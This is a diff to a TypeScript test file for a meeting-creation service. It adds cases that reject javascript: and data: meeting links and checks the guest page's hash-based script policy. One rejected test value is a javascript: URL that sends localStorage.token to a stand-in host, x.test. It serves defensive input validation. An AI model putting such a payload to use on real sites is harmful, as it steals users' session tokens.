@@ -1,3 +1,5 @@
+import { createHash } from 'node:crypto';
+
 import { createJoinLimit } from '../src/modules/meetings/guest';
 import { DEMO, eventually, postFrom, startTestService, type TestService } from './harness';
 
@@ -52,6 +54,8 @@ describe('creation', () => {
     ['a blank name', { type: 'inperson', name: '   ' }, 'name'],
     ['an unknown type', { type: 'hybrid', name: 'x' }, 'type'],
     ['a bot started without a link', { type: 'online', action: 'start', platform: 'Zoom', url: ' ', name: 'x' }, 'url'],
+    ['a javascript: link', { type: 'online', action: 'schedule', platform: 'Zoom', url: 'javascript:fetch("//x.test/"+localStorage.token)', name: 'x' }, 'url'],
+    ['a data: link', { type: 'online', action: 'start', platform: 'Zoom', url: ' DATA:text/html,<script>1</script>', name: 'x' }, 'url'],
     ['an unknown platform', { type: 'online', platform: 'Skype', name: 'x' }, 'platform'],
     ['an unknown language', { type: 'inperson', name: 'x', language: 'de' }, 'language'],
     ['an impossible date', { type: 'inperson', name: 'x', date: '2027-02-30' }, 'date'],
@@ -382,6 +386,10 @@ describe('guest link', () => {
     const room = created.body.meeting.livekit_room as string;
     const page = await fetch(created.body.guest_url);
     expect(page.headers.get('content-type')).toContain('text/html');
+    // Its inline script runs under the strict policy by its hash alone.
+    const script = /<script>([\s\S]*)<\/script>/.exec(await page.text())![1];
+    const hash = createHash('sha256').update(script).digest('base64');
+    expect(page.headers.get('content-security-policy')).toContain(`script-src 'sha256-${hash}';`);
     expect((await service.request('GET', `/guest/${room}`)).body).toMatchObject({ name: 'Appel ouvert', status: 'live' });
     expect((await service.request('POST', '/guest/velmora-doesnotexist/requests', { body: { name: 'Alice' } })).status).toBe(404);
     expect((await service.request('POST', `/guest/${room}/requests`, { body: { name: ' ' } })).status).toBe(422);
